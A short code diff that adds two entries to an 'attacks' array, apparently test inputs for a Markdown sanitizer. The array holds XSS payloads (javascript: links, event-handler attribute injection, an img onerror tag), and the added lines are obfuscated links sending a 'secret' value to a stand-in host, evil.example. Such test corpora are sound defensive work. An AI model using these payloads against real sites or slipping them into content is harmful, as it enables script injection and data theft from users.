@@ -65,6 +65,8 @@ export const attacks: readonly string[] = [
   '<javascript:alert(1)>',
   '[x][r]\n\n[r]: javascript:alert(1)',
   '[x](https://a.example/"onmouseover="alert(1))',
+  '[x](//evil.example/?words=secret)',
+  '[x](</&#9;/evil.example/?words=secret>)',
   '[x](https://a.example "t\\" onmouseover=alert(1) x=\\"")',
   '[x](#" onclick="alert(1))',
   '[<img src=x onerror=alert(1)>](https://a.example)',
